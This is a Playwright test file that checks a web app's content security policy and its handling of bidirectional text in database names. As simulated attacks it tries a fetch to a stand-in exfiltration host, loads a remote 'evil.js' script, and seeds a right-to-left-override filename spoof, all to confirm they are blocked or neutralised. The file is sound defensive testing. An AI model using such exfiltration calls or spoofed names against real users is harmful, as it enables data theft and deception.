import { expect, test, type Page } from '@playwright/test';
import { AppPage } from './app_page';

// The built app page carries a content security policy: code and workers from its own origin,
// connections to the configured services only. Names with direction controls read as stored.
test.use({ locale: 'en-US' });

interface Violation {
  directive: string;
  blocked: string;
}

async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: Violation[] = [];
    (window as unknown as { korvanaCspViolations: Violation[] }).korvanaCspViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }));
  });
}

const violations = (page: Page) => page.evaluate(() => (window as unknown as { korvanaCspViolations: Violation[] }).korvanaCspViolations.slice());

test('the app runs under its policy without a violation, and the policy stops foreign code and foreign connections', async ({ page }) => {
  const app = new AppPage(page);
  await app.seed({ databases: [{ name: 'Gym log', orderId: 1 }] });
  await recordViolations(page);
  await app.open();
  await expect(app.databaseItems).toHaveCount(1);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");

  // A database page with its table: the SQLite worker, the codec worker and the styles all load.
  await app.item('Gym log').getByRole('button', { name: 'Gym log', exact: true }).click();
  await expect(page.getByTestId('pattern-title')).toContainText('Gym log');
  expect(await violations(page)).toEqual([]);

  const outcome = await page.evaluate(async () => {
    const fetched = await fetch('https://exfiltrate.example/steal').then(
      () => 'sent',
      () => 'refused',
    );
    const script = document.createElement('script');
    script.src = 'https://cdn.example/evil.js';
    const loaded = await new Promise<string>((resolve) => {
      script.onload = () => resolve('ran');
      script.onerror = () => resolve('refused');
      document.head.append(script);
    });
    let evaluated = 'refused';
    try {
      // The point: the page may not build code from text.
      new Function('return 1')();
      evaluated = 'ran';
    } catch {
      /* refused by the policy */
    }
    return { fetched, loaded, evaluated };
  });
  expect(outcome).toEqual({ fetched: 'refused', loaded: 'refused', evaluated: 'refused' });
  await expect.poll(async () => (await violations(page)).map((v) => v.directive).sort()).toEqual(['connect-src', 'script-src', 'script-src-elem']);
});

test('a database name with a right-to-left override reads as stored, isolated from the text around it', async ({ page }) => {
  const app = new AppPage(page);
  await app.seed({ databases: [{ name: 'invoice\u202Egnp.exe', orderId: 1 }] });
  await app.open();
  await expect(app.databaseItems).toHaveCount(1);
  const name = app.databaseItems.first().locator('bdi');
  await expect(name).toHaveText('invoicegnp.exe');
  // Drawn left to right as stored: the "g" stands left of the "e" of "exe". Polled: the cards are
  // drawn anew once the drag code arrives, and an element that has just left measures nothing.
  const order = () =>
    name.evaluate((bdi) => {
      const text = bdi.firstChild!;
      const range = document.createRange();
      const at = (i: number) => {
        range.setStart(text, i);
        range.setEnd(text, i + 1);
        return range.getBoundingClientRect().left;
      };
      const t = bdi.textContent!;
      return bdi.isConnected && at(t.indexOf('g')) < at(t.indexOf('exe'));
    });
  await expect.poll(order).toBe(true);
});
